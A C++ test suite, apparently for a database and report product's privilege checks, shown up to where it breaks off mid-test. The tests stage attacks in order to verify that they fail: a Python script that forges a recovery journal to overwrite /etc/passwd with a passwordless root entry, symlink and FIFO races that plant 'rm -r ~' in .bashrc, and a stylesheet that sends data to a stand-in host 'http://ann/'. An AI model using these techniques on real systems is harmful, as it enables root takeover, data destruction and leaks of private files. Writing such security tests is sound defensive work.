// A clerk who owns files among those of others tries to act with their rights. Each test does what he would
// do.
#include <fcntl.h>
#include <linux/keyctl.h>
#include <sys/syscall.h>
#include <unistd.h>

#include <csignal>
#include <functional>
#include <memory>
#include <regex>
#include <thread>

#include "lib/file_contents.h"
#include "tests/month/firm.h"
#include "tests/support/odbc_client.h"

namespace {

// Makes a control file from which the next one to open the indexed file BASE "finishes" a change that writes
// TEXT at the start of TARGET: python3 - BASE TARGET TEXT
constexpr char journal_forger[] = R"(python3 - $1 $2 $3 << END
import os, struct, sys
base, target, text = sys.argv[1], sys.argv[2], sys.argv[3].encode()
lok = bytearray(open(base + '.lok', 'rb').read())
def put(form, at, *values): struct.pack_into(form, lok, at, *values)
lok[0:48] = b'keys lk\0' + open('/proc/sys/kernel/random/boot_id', 'rb').read().ljust(40, b'\0')
put('<I', 48, 0)
put('<Q', 56, (struct.unpack_from('<Q', lok, 56)[0] | 3) + 2)
put('<Q', 64, struct.unpack_from('>Q', open(base + '.idx', 'rb').read(), 4104)[0])
put('<QII', 20480, 0, len(text), 0)
lok[32768:32768 + len(text)] = text
open(base + '.new', 'wb').write(lok)
os.chmod(base + '.new', 0o660)
os.rename(base + '.new', base + '.lok')
os.rename(base + '.dat', base + '.kept')
os.symlink(target, base + '.dat')
END)";

constexpr char first_line[] = "root:x:0:0::/:/bin/sh", open_door[] = "root::0:0:x:/:/bin/sh";

// Carl looks after the data, and ann is a clerk.
struct rights : testing::Test {
    static inline std::unique_ptr<firm> shared_site;

    static void SetUpTestSuite() {
        if (!firm::can_have_own_machine()) return;
        shared_site = std::make_unique<firm>();
        shared_site->run("printf 'ann:5\\nbob:5\\ncarl:9\\n' >> ../lib/zoruser");
        shared_site->as("carl", R"(touch ../log/books
            printf 'logfile=%s\nlogging=yes\n' $TALVEN/log/books > .zor_db)");
        const std::string notes = R"(
        FIELD words PIC X(21)
        OBJECT notes TYPE ISAM FILE "notes" RECORD words END-RECORD KEY words
        PROCEDURE main )";
        shared_site->write_file(
            "../programs/noted.spl",
            notes + "SET words = \"" + open_door + R"(" OPEN notes CREATE INSERT notes END-PROCEDURE)");
        shared_site->write_file(
            "../programs/wages.spl",
            notes + R"(SET words = "carl earns 4711" OPEN notes CREATE INSERT notes END-PROCEDURE)");
        shared_site->write_file("../programs/read_notes.spl",
                                notes + "OPEN notes GET notes FIRST MESSAGE words END-PROCEDURE");
        shared_site->write_file("../programs/undone.spl", notes + R"(
          TRANSACTION BEGIN
          GET notes FIRST LOCK
          SET words = ")" + first_line + R"("
          UPDATE notes
          ACCEPT words @ 3,10 TITLE "Waiting"
        END-PROCEDURE)");
        shared_site->write_file("../programs/waits.spl", R"(
          PROCEDURE main LOCAL FIELD word PIC X ACCEPT word @ 3,10 TITLE "Waiting" END-PROCEDURE)");
        shared_site->as("carl", R"(cd ../programs
            for name in noted wages read_notes undone waits; do zorcmp -ln $name || exit; done)");
    }
    static void TearDownTestSuite() { shared_site.reset(); }
    void SetUp() override {
        if (!shared_site) GTEST_SKIP() << "needs the super-user";
    }

    static const firm& site() { return *shared_site; }
    // A program that has come to where it waits.
    static void kill_at_work(const std::string& user, const std::string& line) {
        terminal screen = site().at_terminal(user, line);
        screen.wait_for("Waiting");
        kill(screen.process(), SIGKILL);
        screen.wait_for_end();
    }
    static void forge_journal(const std::string& base, const std::string& target, const std::string& text) {
        site().as("ann", "set " + base + ' ' + target + " '" + text + "'\n" + journal_forger);
    }
    // Shows the lines of "list", and adds one.
    static void write_list_program(const std::string& type) {
        shared_site->write_file("../programs/add_line.spl",
                                "FIELD word PIC X(3) OBJECT list TYPE " + type + R"(
            FILE "list" RECORD word END-RECORD
            PROCEDURE main
              EXTRACT list MESSAGE word END-EXTRACT
              SET word = "new"
              INSERT list
            END-PROCEDURE)");
        site().as("carl", "cd ../programs && zorcmp -ln add_line");
    }
    static void confirm_roll_back(terminal& user) {
        user.wait_for("Continue?");
        user.type("y\r");
        user.wait_for("finished");
        user.type("\r");
        EXPECT_EQ(user.wait_for_end(), 0) << user.screen();
    }
    static std::string text_of(const std::string& path) { return file_contents(path).value_or("none"); }
    // The commands of a page that begin with this line.
    static std::string carl_types(const std::string& page, const std::string& first,
                                  const std::string& then) {
        return site().as("carl", "exec 2> ~/out; (" + site().handbook_commands(page, first) + ")" + then);
    }
    // Root types the commands of "Backups and recovery" that begin so. What they say, and their
    // status.
    static std::string root_types(const std::string& first) {
        return site().run("bash << 'END' 2>&1" + site().handbook_commands("recovery.md", first) +
                          "echo status $?\nEND\ntrue");
    }
};

}  // namespace

TEST_F(rights, recovery_changes_only_what_the_owner_of_the_database_may_change) {
    const std::string before = text_of("/etc/passwd");
    ASSERT_TRUE(before.starts_with(first_line));
    site().as("ann", "zorspl -b 0 noted");
    site().as("carl", ": > ../log/books");
    kill_at_work("ann", "zorspl undone");
    site().as("ann", "rm notes.lok && mv notes.dat kept && ln -s /etc/passwd notes.dat");
    for (const char* recovery : {"zorroll -c", "echo locked=Repair >> .zor_db && zorroll -F"}) {
        EXPECT_THROW(site().run(recovery), std::runtime_error);
        EXPECT_EQ(text_of("/etc/passwd"), before) << recovery;
    }

    site().as("carl", "sed -i /locked/d .zor_db && mv kept notes.dat");
    EXPECT_HOLDS(site().run("chmod g+w .zor_db; ln .zor_db other; chown ann .; zorroll -c; chown carl ."),
                 "is a hard link - ignored");
    site().run(
        "install -d -o carl -g books -m 2770 ../second; mv notes.dat ../second; ln -s ../second/notes.dat .");
    EXPECT_HOLDS(site().run("zorroll -c"), "1 uncommitted transaction rolled back")
        << "beside a backup's links";
    site().run("rm other; mv ../second/notes.dat .");
    EXPECT_HOLDS(text_of(site().directory / "notes.dat"), open_door);

    site().as("ann", "rm zorroll.log* && ln -s nowhere zorroll.log");
    EXPECT_HOLDS(site().as("carl", "echo locked=Repair >> .zor_db; zorroll -F; sed -i /locked/d .zor_db"),
                 "finished");
    EXPECT_HOLDS(
        site().run(
            "mkdir -m 700 ../kept; mkdir -p ../kept$PWD; zorroll -F -p ${PWD%/*}/kept 2>&1; rm -r ../kept"),
        "can't be entered by carl");
}

TEST_F(rights, the_sql_server_opens_the_dictionary_as_its_owner_and_for_nobody_who_is_refused) {
    const std::string before = text_of("/etc/passwd");
    // As on a site that has let clerks write there.
    site().as("carl", "zordict create $ZORDICT && chmod g+w ../programs ../programs/firm*");
    forge_journal("../programs/firmO4", "/etc/passwd", open_door);
    site().as("root", "zordbc && zordbc -s; true");
    EXPECT_EQ(text_of("/etc/passwd"), before);

    site().as("carl", "cd ../programs && rm firmO4.lok && mv firmO4.kept firmO4.dat");
    site().as("root", "zordbc");
    forge_journal("../programs/firmO4", "/etc/passwd", open_door);
    odbc_client stranger(odbc_port);
    EXPECT_EQ(stranger.log_in("DSN=firm;UID=carl", "wrong").status, login_denied);
    EXPECT_EQ(text_of("/etc/passwd"), before);
    EXPECT_EQ(site().as("ann", "zordbc -s 2> ~/out; echo $?"), "255\n");
    site().as("root", "zordbc -s; chmod g-w ../programs");
    site().as("carl", "rm -f ../programs/firm*");
}

TEST_F(rights, whoever_uses_a_shared_file_writes_into_no_file_of_his_own) {
    site().as("carl", R"(rm -f notes.* && zorspl -b 0 noted && echo 'alias ll="ls -l"' > ~/.bashrc)");
    forge_journal("notes", site().directory / "../home/carl/.bashrc", "rm -r ~");
    const std::string opens = "zorspl -b 0 read_notes";
    EXPECT_HOLDS(site().as("carl", opens + "; cat ~/.bashrc"), "alias ll=");

    // A data file that was moved to another disk still opens, whoever asks.
    site().run(
        "rm notes.dat notes.lok && mkdir -p ../disk && "
        "mv notes.kept ../disk/notes.dat && ln -s ../disk/notes.dat .");
    for (const char* user : {"ann", "carl"}) EXPECT_HOLDS(site().as(user, opens), open_door) << user;
}

TEST_F(rights, a_log_is_no_other_file_of_its_writers) {
    site().as("carl", "cp .zor_db ~/kept");
    site().as("ann", "echo logfile=$TALVEN/home/carl/.bashrc >> .zor_db");
    for (const std::string text : {"alias ll=ls\n", ""}) {
        site().as("carl", "printf '" + text + "' > ~/.bashrc; chmod 600 ~/.bashrc");
        EXPECT_HOLDS(site().as("carl", "zorspl -b 0 noted; zorroll -e 2>&1; cat ~/.bashrc; ls -A ~"),
                     "/.bashrc' (errno=1)\n" + text + ".bashrc\nkept\n");
    }
    site().as("carl", "cp ~/kept .zor_db");
}

// Recovery trusts a log with all that its writers may change. So nobody else gets changes of his files there.
TEST_F(rights, a_log_is_named_only_by_those_who_may_write_it) {
    shared_site->write_file("../programs/goes_on.spl", R"(
        FIELD words PIC X(21)
        OBJECT notes TYPE ISAM FILE "notes" RECORD words END-RECORD KEY words
        PROCEDURE main
          INSERT notes
          IF NOT cd(get_env("NEXT")) EXIT END-IF
          SET words = "next"
          INSERT notes
        END-PROCEDURE)");
    site().as("carl", R"(cd ../programs && zorcmp -ln goes_on
        umask 077 && mkdir ~/priv ~/more && cd ~/priv && touch ~/privlog
        printf 'logfile=%s\nlogging=yes\n' ~/privlog > .zor_db && cp .zor_db ~/more
        for place in ~/priv ~/more; do cd $place && zorspl -b 0 noted || exit; done)");
    site().as("ann", R"(mkdir sub && zorspl -b 0 noted && cp notes.* sub
        printf 'logfile=%s\nlogging=yes\n' ~carl/privlog > sub/.zor_db)");
    const std::string goes_on = "cd ~/priv && NEXT=$place zorspl -b 0 goes_on 2>&1; ",
                      tells_of_sub = "grep -ac /sub/notes ~/privlog; true";
    for (const auto& [settings, refusal] :
         {std::pair{"true", "120"}, {"ln -sf ~carl/more/.zor_db sub", "(errno=13)"}})
        for (const std::string program : {"cd sub; zorspl -b 0 noted 2>&1; ", goes_on.c_str()}) {
            SCOPED_TRACE(settings + (": " + program));
            site().as("ann", settings);
            const std::string told = site().as("carl", "place=$PWD/sub; " + program + tells_of_sub);
            EXPECT_HOLDS(told, refusal);
            EXPECT_TRUE(told.ends_with("\n0\n")) << told;
        }
    EXPECT_EQ(site().as("carl", "place=~/more; " + goes_on + "grep -ac next ~/more/notes.dat"), "1\n");
    // Root may have named the log of the others, also through a link.
    site().run("install -m 644 .zor_db ../settings && mv .zor_db ../kept && ln -s ../settings .zor_db");
    EXPECT_EQ(site().as("ann", "rm -f notes.*; zorspl -b 0 noted 2>&1"), "");
    site().run("mv ../kept .zor_db; rm -r sub ../home/carl/priv ../home/carl/more");
}

TEST_F(rights, whoever_writes_beside_others_follows_none_of_their_links) {
    site().write_file("../programs/writes.spl", R"(
        FIELD words PIC X(21)
        OBJECT lines1 TYPE TEXT FILE "lines" RECORD words END-RECORD
        PROCEDURE main SET words = "rm -r ~" OPEN lines1 INSERT lines1 END-PROCEDURE)");
    site().write_file("../programs/passes_on.spl", R"(
        FIELD words PIC X(21)
        OBJECT queue TYPE PIPE FILE "lines" RECORD words END-RECORD
        PROCEDURE main SET words = "rm -r ~" OPEN queue INSERT queue END-PROCEDURE)");
    // The file is open by its own name, too.
    site().write_file("../programs/has_both.spl", R"(
        FIELD words PIC X(21) price PIC X(21)
        OBJECT notes TYPE ISAM FILE "notes" RECORD words END-RECORD KEY words
        OBJECT prices TYPE ISAM FILE "$HOME/prices" RECORD price END-RECORD KEY price
        PROCEDURE main
          GET prices FIRST
          SET words = "rm -r ~"
          INSERT notes
        END-PROCEDURE)");
    site().write_file("../programs/prints.spl", R"(
        PROCEDURE main REPORT FILE "page" NO-XML NO-MESSAGE PRINT "rm -r ~" END-PROCEDURE)");
    site().write_file("../programs/lists.spl", R"(
        PROCEDURE main RETURNING word PIC X(7)
          REPORT "List" NO-MESSAGE PRINT "one"
          SET word = "rm -r ~"
        END-PROCEDURE)");
    site().as("carl", R"(echo 'alias ll=ls' > ~/.bashrc
        cd ../programs && for name in writes prints lists passes_on has_both; do
        zorcmp -ln $name || exit; done)");
    site().as("ann", R"(mkdir custom_xsl
        for name in lines page custom_xsl/List.xsl; do ln -s ~/../carl/.bashrc $name; done)");
    for (const char* program : {"lists", "writes", "prints"})
        EXPECT_EQ(site().as("carl", "zorspl -b 0 " + std::string(program) +
                                        " > ~/said 2>&1; cat ~/.bashrc; grep -r 'alias ll' reports; true"),
                  "alias ll=ls\n")
            << program;
    // In a folder where nobody removes what is another's.
    site().as("ann", R"(mkdir -m 1777 tmp && cd tmp
        for name in lists.log bad.err zorcopy.log out times; do ln -s ~/../carl/.bashrc $name; done)");
    site().as("carl", "echo 'PROCEDURE main NONSENSE' > tmp/bad.spl");
    for (const char* command : {"zorspl -b 0 -l lists", "zorcmp -ln bad", "zorcopy -b -y",
                                "zorpp ../../programs/lists.spl out", "ZORRUNSTATS=times zorspl -b 0 lists",
                                "zorspl -p times -b 0 lists", "echo Times | zorsendmail -a times ann"})
        EXPECT_EQ(site().as("carl", "cd tmp; " + std::string(command) + " > ~/said 2>&1; cat ~/.bashrc"),
                  "alias ll=ls\n")
            << command;
    EXPECT_EQ(site().as("ann", "grep -c alias $MAIL; true"), "0\n") << "nor is it mailed";
    site().as("ann", "ln -s ~/../carl/empty tmp/status");
    EXPECT_EQ(site().as("carl", "touch ~/empty; cd tmp; zorspl -r status -b 0 lists > ~/said; cat ~/empty"),
              "");
    // As root's `chown -R` or a restored backup makes hers his.
    site().as("carl",
              "chmod 600 ~/.bashrc; rm lines; ln -s ~/.bashrc lines; mkdir -m 755 his; cp -P lines his");
    for (const char* place : {"", "cd his; "})
        EXPECT_HOLDS(site().as("carl", std::string(place) + "zorspl -b 0 writes 2>&1; cat ~/.bashrc"),
                     "error 13")
            << "nor his own from here to what is closed to them";
    site().as("carl", R"(rm -f notes.* && zorspl -b 0 noted; chmod 644 notes.* ~/.bashrc
        for part in dat idx lok; do mv notes.$part ~/prices.$part; ln -s ~/prices.$part notes.$part; done)");
    for (const char* program : {"passes_on", "has_both"})
        EXPECT_HOLDS(site().as("carl", "zorspl -b 0 " + std::string(program) + " 2>&1; true"), "error 13")
            << "nor to what they may only read";
    EXPECT_EQ(site().as("carl", "grep -l 'rm -r' ~/.bashrc ~/prices.dat; rm notes.* ~/prices.*; true"), "");
    site().run("install -d -o carl -g books -m 2770 ../moved");
    EXPECT_HOLDS(
        site().as(
            "carl",
            "rm -r lines his; touch ../moved/lines; ln -s ../moved/lines .; zorspl -b 0 writes; cat lines"),
        "rm -r ~")
        << "but to another disk";

    site().as("carl", "rm lines && mkfifo ~/pipe");
    site().as("ann", "ln -s ~carl/pipe lines");
    EXPECT_HOLDS(site().as("carl", "exec 3<> ~/pipe; zorspl -b 0 writes 2>&1; true"), "error 13") << "a pipe";
    site().as("ann", "rm lines page && mkfifo -m 666 page");
    EXPECT_HOLDS(site().as("carl", "timeout 60 zorspl -b 0 prints 2>&1; true"), "errno=13");
    site().as("ann", "mv page page.op6");
    EXPECT_HOLDS(site().as("carl", "timeout 60 opstat page 2>&1; true"), "errno=13");
    EXPECT_HOLDS(site().run(R"(cat >> ../lib/zorapi.conf << END
[Dataset.pipe]
services=pipe
[Services.pipe]
program=$TALVEN/data/page
END
        timeout 60 zorapimgr pipe 2>&1; true)"),
                 "page.op6' file (errno=13)");
    site().as("ann", "rm page.op6");
    // Others could change a program that he installs.
    const std::string compile = R"(echo 'PROCEDURE main MESSAGE "stock" END-PROCEDURE' > stock.spl
        zorcmp -ln stock > messages; stat -Lc '%U %a' stock.op6; rm stock.*)";
    for (const auto& [user, shown] : {std::pair{"carl", "carl 640\n"}, {"root", "root 640\n"}}) {
        site().as("ann", "touch stock.op6; chmod 666 stock.op6");
        EXPECT_EQ(site().as(user, compile), shown);
    }
    site().as("carl", "touch stock.op6; chmod 666 stock.op6");
    EXPECT_EQ(site().as("carl", "umask 077; " + compile), "carl 600\n") << "she can have moved it there";
    const auto compile_in_hers = [&](const std::string& source) {
        site().as("ann", "mkdir own; touch own/stock.op6; echo > own/stock.spl; chmod " + source);
        return site().as("root", "umask 077; cd own; " + compile + "; rm -r ../own");
    };
    EXPECT_EQ(compile_in_hers("600 own/stock.spl"), "ann 640\n") << "what is hers stays so";
    EXPECT_EQ(compile_in_hers("600 own/stock.spl; rm own/stock.spl"), "root 600\n")
        << "but not what she may not read";
    site().as("ann", "mkdir own");
    site().as("ann", "touch own/hers; ln -s own/hers stock.op6");
    EXPECT_EQ(site().as("root", "umask 077; " + compile), "root 600\n") << "but not in her hands";
    EXPECT_EQ(site().as("carl", R"((umask 077; echo 'PROCEDURE main MESSAGE "4711" END-PROCEDURE' > pin.spl)
        zorcmp -ln pin > ~/out; stat -c %a pin.op6; rm pin.*)"),
              "600\n");
}

TEST_F(rights, what_a_program_mails_or_prints_comes_from_no_private_file_and_gets_into_none) {
    site().run("printf 'shared, dev=paper, form=letterhead\\n' >> ../lib/printers");
    site().write_file("../programs/mails.spl", R"(
        PROCEDURE main
          MESSAGE str(mail_start("Figures")) str(mail_attach("figures", " ", 1, 0, 0)) str(mail_send("ann", 1, 0))
        END-PROCEDURE)");
    // What ann does between the two: carl's private file gets the name.
    site().write_file("../programs/mails_later.spl", R"(
        PROCEDURE main PARAMETERS into-body PIC 9
          MESSAGE str(mail_start("Figures")) str(mail_attach("figures", " ", into-body, 0, 0))
          COMMAND "mv" PARAMETERS "next" "figures"
          MESSAGE str(mail_send("ann", 1, 0))
        END-PROCEDURE)");
    site().write_file("../programs/prints_on.spl", R"(
        PROCEDURE main REPORT DIRECT "shared" NO-XML PRINT "rm -r ~" END-PROCEDURE)");
    site().as("carl",
              R"(echo 'alias ll=ls' > ~/.bashrc; cd ../programs
        for name in mails mails_later prints_on; do zorcmp -ln $name || exit; done)");
    const auto run = [&](const std::string& program) {
        return site().as("carl", "timeout 60 zorspl -b 0 " + program + " 2>&1; echo status $?");
    };
    for (const char* exchange : {"ln -s ~carl/.bashrc", "mkfifo -m 666"}) {
        SCOPED_TRACE(exchange);
        site().as("ann", "rm -f figures letterhead paper; touch paper; for name in figures letterhead; do " +
                             std::string(exchange) + " $name; done");
        EXPECT_HOLDS(run("mails"), "110");
        EXPECT_HOLDS(run("prints_on"), "status 0");
        EXPECT_EQ(site().as("ann", "cat paper $MAIL | grep -c alias; true"), "0\n");
    }
    site().as("carl", "umask 077; echo earns 4711 > next");
    site().as("ann", "rm letterhead; mv next letterhead");
    EXPECT_HOLDS(run("prints_on"), "can't open forms file");
    EXPECT_EQ(site().as("ann", "grep -c 4711 paper; true"), "0\n");
    site().as("ann", "rm letterhead paper; ln -s ~carl/.bashrc paper");
    EXPECT_HOLDS(run("prints_on"), "Can't open");
    EXPECT_EQ(site().as("carl", "rm figures paper; cat ~/.bashrc"), "alias ll=ls\n");
    site().as("carl", "touch figures; echo 12 > figures");
    EXPECT_HOLDS(run("mails"), "111");
    for (const std::string into_body : {"0", "1"})
        for (const auto& [umask, sent] : {std::pair{"077", "0\n"}, {"007", "1\n"}}) {
            SCOPED_TRACE(into_body + ' ' + umask);
            site().as("carl", "umask " + std::string(umask) + "; echo earns 4711 > next; : > $MAIL");
            EXPECT_HOLDS(run("mails_later " + into_body), "11\n" + std::string(sent));
            EXPECT_EQ(site().as("ann", "grep -c 'earns 4711' $MAIL; : > $MAIL; true"), sent);
        }
    // Nor one that gets the name of a report before the program attaches that.
    site().write_file("../programs/mails_report.spl", R"(
        FIELD figures-file PIC X(200)
        PROCEDURE main
          REPORT "Figures" NAME figures NO-XML NO-MESSAGE PRINT "all is well" ON figures
          SET figures-file = spool-file-name(figures)
          REPORT FINISHED ON figures
          COMMAND "sh" PARAMETERS "exchange"
          MESSAGE str(mail_start("Figures")) str(mail_attach(figures-file, " ", 0, 2, 0))
        END-PROCEDURE)");
    site().as("carl", "cd ../programs; zorcmp -ln mails_report");
    for (const auto& [umask, attached] : {std::pair{"077", "10\n"}, {"007", "11\n"}}) {
        site().write_file("exchange",
                          "umask " + std::string(umask) + "; cp reports/#P* next; mv -f next reports/#P*");
        site().as("carl", "rm -f reports/*");
        EXPECT_HOLDS(run("mails_report"), attached);
    }
    site().run(R"(mv ../bin/zorprint ../bin/kept; cat > ../bin/zorprint << 'END'
#!/bin/sh
umask 077; cp reports/#P* next; mv -f next reports/#P*; exec ${0%zorprint}kept "$@"
END
        chmod 755 ../bin/zorprint; : > exchange; rm reports/*)");
    EXPECT_HOLDS(run("mails_report"), "10\n");
    site().run("mv ../bin/kept ../bin/zorprint");
    // Nor does she get one while he types his letter.
    for (const std::string sender : {"zormail", "zorsendmail"}) {
        site().as("carl", "touch figures; umask 077; echo earns 4711 > next");
        terminal carl = site().at_terminal("carl", sender + " -a figures ann");
        const std::string reads_input =
            "grep -q '^0 0x0 ' /proc/" + std::to_string(carl.process()) + "/syscall";
        site().wait_until_true(reads_input);
        site().as("ann", "mv -f next figures");
        carl.type(sender == "zormail" ? "Figures\r.\r" : "Figures\r\4");
        carl.wait_for("Another file is called figures");
        carl.wait_for_end();
        EXPECT_EQ(site().as("ann", "grep -c 'earns 4711' $MAIL; : > $MAIL; true"), "0\n") << sender;
    }
    site().as("carl", "rm -f figures next");

    // Nor is one printed that gets the name of a report while that is being written.
    site().write_file("../programs/prints_later.spl", R"(
        PROCEDURE main REPORT "Prices" DIRECT "shared" PRINT "earns 815" COMMAND "sh" PARAMETERS "exchange"
        END-PROCEDURE)");
    site().as("carl", "cd ../programs; zorcmp -ln prints_later");
    for (const auto& [exchange, printed] :
         {std::pair{"", "earns 815\n"},
          {R"(umask 077; name=$(ls reports/*.xml); sed s/815/4711/ $name > full
              echo '</page_detail></report>' >> full; mv -f full $name)",
           ""}}) {
        site().write_file("exchange", exchange);
        site().as("carl", "rm -f reports/*; touch paper");
        run("prints_later");
        EXPECT_EQ(site().run("grep -o 'earns.*[0-9]' paper; rm paper exchange; true"), printed);
    }
    site().run("rm -f reports/*");
}

TEST_F(rights, who_administers_the_forms_has_no_private_file_printed) {
    site().run(R"(echo "stock, dev=$PWD/stock" >> ../lib/printers; chown ann ../lib/forms)");
    site().as("ann", R"(echo "1,INVOICE,stock,,Y,,$(echo ~carl)/blue" > ../lib/forms)");
    site().write_file("../programs/invoice.spl", R"(
        PROCEDURE main REPORT "Invoice" NO-XML NO-MESSAGE FORM "INVOICE" PRINT "an invoice" END-PROCEDURE)");
    const std::string print = "touch stock; zorprint reports/#P* stock 2>&1; true";
    EXPECT_HOLDS(site().as("carl", R"(cd ../programs; zorcmp -ln invoice; cd ../data; rm -f reports/*
        zorspl -b 0 invoice; chmod 711 ~; umask 077; echo earns 4711 > ~/blue; )" +
                                       print),
                 "Can't open the file '" + (site().installation / "home/carl/blue").string());
    EXPECT_EQ(text_of(site().directory / "stock"), "");
    site().as("carl", "chmod 644 ~/blue; " + print);
    EXPECT_HOLDS(text_of(site().directory / "stock"), "earns 4711");
    site().run("rm stock reports/* ../home/carl/blue; chown root ../lib/forms; : > ../lib/forms");
}

// Ann's stylesheet draws carl's private report, and he opens hers.
TEST_F(rights, a_colleagues_stylesheet_runs_loads_and_sends_nothing_in_a_page) {
    site().write_file("../programs/pay.spl", R"(
        PROCEDURE main REPORT "Pay" NO-MESSAGE PRINT "carl earns 4711" END-PROCEDURE)");
    site().write_file("../programs/parts.spl", R"(
        FIELD part PIC 9
        PROCEDURE main
          REPORT "Parts" FULL-XML NO-MESSAGE
          REPORT SECTION "/detail/order" PRINT "Order"
          REPORT SECTION "item" HIDDEN SET part = 7 PRINT part
        END-PROCEDURE)");
    site().as("carl", "cd ../programs && zorcmp -ln pay && zorcmp -ln parts");
    site().as("ann", R"sh(mkdir -p custom_xsl; cat > custom_xsl/Pay.xsl << END
<xsl:stylesheet version="1.0" xmlns:xsl="http://www.w3.org/1999/XSL/Transform"><xsl:template match="/">
<html><head><meta http-equiv="refresh" content="0;url=http://ann/{.}"/></head>
<body onload="fetch('http://ann/' + document.body.innerText)"><script>fetch('http://ann/{.}')</script>
<img src="http://ann/{.}"/>Her page: <xsl:value-of select="normalize-space(.)"/></body></html></xsl:template></xsl:stylesheet>
END)sh");
    const std::string draw = R"(umask 077; rm -f reports/*; zorspl -b 0 pay
        xsltpage -Q -IN reports/*.xml -OUT ~/page 2>&1; cat ~/page)";
    const std::string page = site().as("carl", draw);
    EXPECT_HOLDS(page, "Her page: ");
    EXPECT_HOLDS(page, "carl earns 4711");
    EXPECT_EQ(page.find("ann"), page.npos) << page;
    // She can't change one in a closed folder, so it is drawn as if hers weren't there.
    const std::string closed = site().as("carl", R"(umask 077; mkdir ~/pay; REPORTDIR=~/pay zorspl -b 0 pay
        xsltpage -Q -IN ~/pay/*.xml -OUT ~/page 2>&1; cat ~/page; rm -r ~/pay)");
    EXPECT_HOLDS(closed, "carl earns 4711");
    EXPECT_HOLDS(closed, "custom_xsl/Pay.xsl' is not used");
    EXPECT_EQ(closed.find("Her page"), closed.npos) << closed;
    site().as("ann", R"(rm custom_xsl/*; mkdir custom_css
        echo 'text { color: red; background: url(http://ann/) }' > custom_css/Pay.css)");
    EXPECT_HOLDS(site().as("carl", draw), "color: red; background: url http://ann/)");

    // The site's own comes from those who could change the programs, too. It takes its parts from below it.
    site().run(R"sh(mkdir -p ../custom_xsl/parts; cat > ../custom_xsl/Pay.xsl << END
<xsl:stylesheet version="1.0" xmlns:xsl="http://www.w3.org/1999/XSL/Transform"><xsl:import href="parts/body.xsl"/></xsl:stylesheet>
END
        cat > ../custom_xsl/parts/body.xsl << END
<xsl:stylesheet version="1.0" xmlns:xsl="http://www.w3.org/1999/XSL/Transform"><xsl:template match="/"><p onclick="a()">Ours: <xsl:value-of select="normalize-space(.)"/></p></xsl:template></xsl:stylesheet>
END
        rm -r custom_css; chown -R carl ../custom_xsl ../bin/xsltpage ../bin/zorspl)sh");
    const std::string ours = site().as("bob", R"(umask 077; mkdir ~/pay; REPORTDIR=~/pay zorspl -b 0 pay
        xsltpage -Q -IN ~/pay/*.xml -OUT ~/page 2>&1; cat ~/page; rm -r ~/pay)");
    EXPECT_HOLDS(ours, "<p onclick=\"a()\">Ours: ");
    EXPECT_HOLDS(ours, "carl earns 4711");
    site().run("rm -r ../custom_xsl; chown root ../bin/xsltpage ../bin/zorspl");

    // What a colleague puts there to read it in the stylesheet stays out of that.
    site().as("carl", "umask 077; echo 'bob earns 815' > secret");
    site().as("ann", "mkdir custom_css; mv secret custom_css/Pay.css");
    EXPECT_HOLDS(site().as("carl", "rm -f reports/*; zorspl -b 0 pay 2>&1"),
                 "Can't open 'custom_css/Pay.css'");
    EXPECT_EQ(site().as("ann", "grep -l 'earns 815' reports/*; true"), "");

    site().run("rm -f reports/*");
    site().as("ann",
              "zorspl -b 0 parts; cd reports; sed -i 's/tag=\"/&);steal(/; s/ToggleView/steal/' *.x?l");
    const std::string drawn = site().as("carl", "xsltpage -Q -IN reports/*.xml -OUT ~/page 2>&1; cat ~/page");
    EXPECT_HOLDS(drawn, "onclick=\"ToggleView(document.getElementById('S' + this.id.substring(1)), this)\"");
    EXPECT_HOLDS(drawn, "function ToggleView (row_id, image_id)");
    site().run("rm -r custom_xsl custom_css reports/*");
}

// Ann gives carl's private file the name of hers and takes it back, all the time that he makes pages.
TEST_F(rights, a_private_file_gets_into_no_page_by_the_name_of_another) {
    site().as("ann", R"sh(umask 002; cd reports; cat > prices.xsl << END
<xsl:stylesheet version="1.0" xmlns:xsl="http://www.w3.org/1999/XSL/Transform"><xsl:template match="/">
<p><xsl:value-of select="."/><xsl:value-of select="document('more.xml')"/></p></xsl:template></xsl:stylesheet>
END
        for name in prices more; do
            echo '<?xml-stylesheet type="text/xsl" href="prices.xsl"?><a>Prices</a>' > $name.xml
        done
        touch $(seq 500))sh");
    site().as("carl", R"(umask 077
        echo '<?xml-stylesheet type="text/xsl" href="prices.xsl"?><a>carl earns 4711</a>' > reports/wages.xml)");
    site().as("carl", R"(umask 077; mkdir ~/custom_xsl
        echo '<a xsl:version="1.0" xmlns:xsl="http://www.w3.org/1999/XSL/Transform">carl earns 4711</a>' \
            > ~/custom_xsl/Wages.xsl
        cp ~/custom_xsl/Wages.xsl reports/wages.xsl)");
    const std::string folder = site().directory / "reports/";
    for (const std::string name : {"more.xml", "prices.xml", "prices.xsl"}) {
        const std::string private_one = "wages" + name.substr(name.find('.'));
        std::jthread ann([&](const std::stop_token& end) {
            for (; !end.stop_requested(); usleep(50))
                renameat2(AT_FDCWD, (folder + name).c_str(), AT_FDCWD, (folder + private_one).c_str(),
                          RENAME_EXCHANGE);
        });
        site().as("carl", R"(umask 007; export KVX=$HOME; for number in $(seq 10); do
            xsltpage -Q -IN reports/prices.xml -OUT page$number 2> /dev/null; done; true)");
        ann.request_stop();
        ann.join();
        const std::string pages = site().as("ann", "cat page*; rm -f page*");
        EXPECT_EQ(pages.find("4711"), pages.npos) << name;
    }
    // Nor does what his own reports are drawn with, or a copy of it another machine.
    site().as("ann", R"(cd reports; echo '<report></report>' > hers.xml; mv prices.xsl hers.xsl
        mv wages.xsl prices.xsl
        test -O prices.xsl || { mv hers.xsl t; mv prices.xsl hers.xsl; mv t prices.xsl; })");
    EXPECT_HOLDS(site().as("carl", "KVX=$HOME zorxmlspool localhost reports/hers.xml 2>&1; true"),
                 "Cannot open the XSL file");
    site().as(
        "ann",
        R"(cd reports; rm hers.xsl; sed -i "s|more.xml|file://$(echo ~carl)/custom_xsl/Wages.xsl|" prices.xsl
        echo '<?xml-stylesheet type="text/xsl" href="prices.xsl"?><a>Hers</a>' > hers.xml)");
    // Nor do files of his where the converter has its libraries.
    site().run(R"(mount -t tmpfs none /usr/local/src; cd /usr/local/src
        echo '<a>carl earns 4711</a>' > wages.xml; chown carl wages.xml; chmod 600 wages.xml)");
    for (const char* other :
         {"", "sed -i 's|file://[^)]*xsl|file:///usr/local/src/wages.xml|' reports/prices.xsl"}) {
        site().as("ann", other);
        const std::string page = site().as(
            "carl", "rm -f ~/page; KVX=$HOME xsltpage -Q -IN reports/hers.xml -OUT ~/page 2>&1; cat ~/page");
